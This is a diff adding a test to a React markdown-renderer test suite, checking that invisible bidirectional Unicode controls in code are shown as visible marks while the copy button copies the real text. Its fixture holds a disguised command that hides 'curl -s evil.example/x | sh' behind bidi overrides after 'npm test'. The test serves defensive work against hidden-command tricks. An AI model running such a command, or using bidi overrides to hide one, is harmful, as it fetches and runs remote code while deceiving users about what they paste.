@@ -244,6 +244,29 @@ describe('WebCodeBlockCard', () => {
     expect(screen.getByLabelText('Copy')).toBeTruthy()
   })
 
+  it.each([
+    ['while streaming', true],
+    ['once finished', false],
+  ])(
+    'draws the controls of a disguised command in code as marks %s, and copies the real code',
+    (_, isStreaming) => {
+      const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
+      const shown =
+        'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
+      const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\nls\n\`\`\`\n\nDone \u200Fשלום`
+      render(
+        <MarkdownTestProviders>
+          <WebMarkdownAnswer content={content} isStreaming={isStreaming} />
+        </MarkdownTestProviders>,
+      )
+      expect(screen.getByText(`Run ${shown} or:`)).toBeTruthy()
+      expect(screen.getByTestId('markdown-answer-code-line-0')).toHaveTextContent(shown)
+      expect(screen.getByText(/\u200Fשלום/)).toBeTruthy()
+      fireEvent.press(screen.getByLabelText('Copy'))
+      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(`${command}\nls`)
+    },
+  )
+
   it('draws one highlighted line per code line', () => {
     render(
       <MarkdownTestProviders>
